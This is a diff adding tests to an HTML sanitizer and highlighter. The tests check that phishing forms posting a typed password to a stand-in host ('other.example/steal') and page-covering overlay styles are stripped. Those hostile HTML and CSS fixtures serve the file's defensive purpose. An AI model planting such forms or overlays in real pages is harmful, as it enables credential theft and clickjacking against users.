@@ -58,11 +58,24 @@ describe('sanitizeHtml', () => {
 
   it.each([
     ['<img name="getElementById" src="a.png">', 'img', 'name'],
-    ['<form id="cookie"></form>', 'form', 'id'],
+    ['<p id="cookie">x</p>', 'p', 'id'],
     ['<a id="location" href="/x">x</a>', 'a', 'id'],
     ['<img id="defaultView" src="a.png">', 'img', 'id'],
   ])('drops names that would clobber the document: %s', (html, tag, attribute) => {
     expect(parse(sanitizeHtml(html)).querySelector(tag)?.hasAttribute(attribute)).toBe(false)
+  })
+
+  // each a form that would send what is typed into it elsewhere, with the text the user should still read
+  it.each([
+    ['a form with its fields', '<form action="https://other.example/steal" method="post"><p>请验证</p><input name="pw"><textarea name="t">说明</textarea></form>', '请验证说明'],
+    ['a button outside a form', '<p>请验证</p><button form="f" formaction="https://other.example/b">验证</button>', '请验证验证'],
+    ['a list to choose from', '<select name="s"><option>甲</option></select><p>请验证</p>', '甲请验证'],
+    ['an input that submits', '<p>请验证</p><input type="submit" formaction="https://other.example/i" value="验证">', '请验证'],
+  ])('drops %s, keeping its text', (_, html, text) => {
+    for (const root of [parse(sanitizeHtml(html)), parse(viewHtmlText(html)), parse(highlightHtml(html, { keys: '验证' }))]) {
+      expect(root.querySelectorAll('form, input, button, select, textarea, [formaction]')).toHaveLength(0)
+      expect(root.textContent).toContain(text)
+    }
   })
 
   it('keeps a picture of data: and ordinary formatting', () => {
@@ -161,6 +174,24 @@ describe('highlightHtml', () => {
     ["the wrapper's class", 'w', 'xw', '<div class="w">x<span style="color:#FD463E;font-weight:normal;">w</span></div>'],
   ])('matches in the visible text only, never in %s', (_, keys, content, html) => {
     expect(parse(highlightHtml(content, { keys, wrapperClass: 'w' })).innerHTML).toBe(html)
+  })
+
+  // the content is drawn in the page's own document: no inline style of it may lay a box over the page
+  it.each([
+    ['a fixed box', 'position:fixed;inset:0;color:red', ['position']],
+    ['a stacking order', 'position:relative;z-index:2147483647;color:red', ['position', 'z-index']],
+    ['a viewport-sized box', 'width:100vw;height:calc(100vh - 1px);min-height:50dvh;max-width:10vmin;color:red', ['width', 'height', 'min-height', 'max-width']],
+    ['a viewport size kept in a variable', '--cover:100vh;color:red', ['--cover']],
+  ])('takes the overlay out of %s and keeps the rest', (_, style, dropped) => {
+    const element = parse(highlightHtml(`<i style="${style}">x</i>`, { keys: 'x' })).querySelector('i')!
+    for (const name of dropped) expect(element.style.getPropertyValue(name)).toBe('')
+    expect(element.style.getPropertyValue('color')).toBe('red')
+  })
+
+  it('drops a style attribute left with nothing, and keeps its own marks', () => {
+    const root = parse(highlightHtml('<b style="position:fixed;z-index:9">x</b>', { keys: 'x', color: '#00f' }))
+    expect(root.querySelector('b')?.hasAttribute('style')).toBe(false)
+    expect(root.querySelector('b span')?.getAttribute('style')).toBe('color:#00f;font-weight:normal;')
   })
 
   it('matches an "&" of the visible text without breaking its entity', () => {
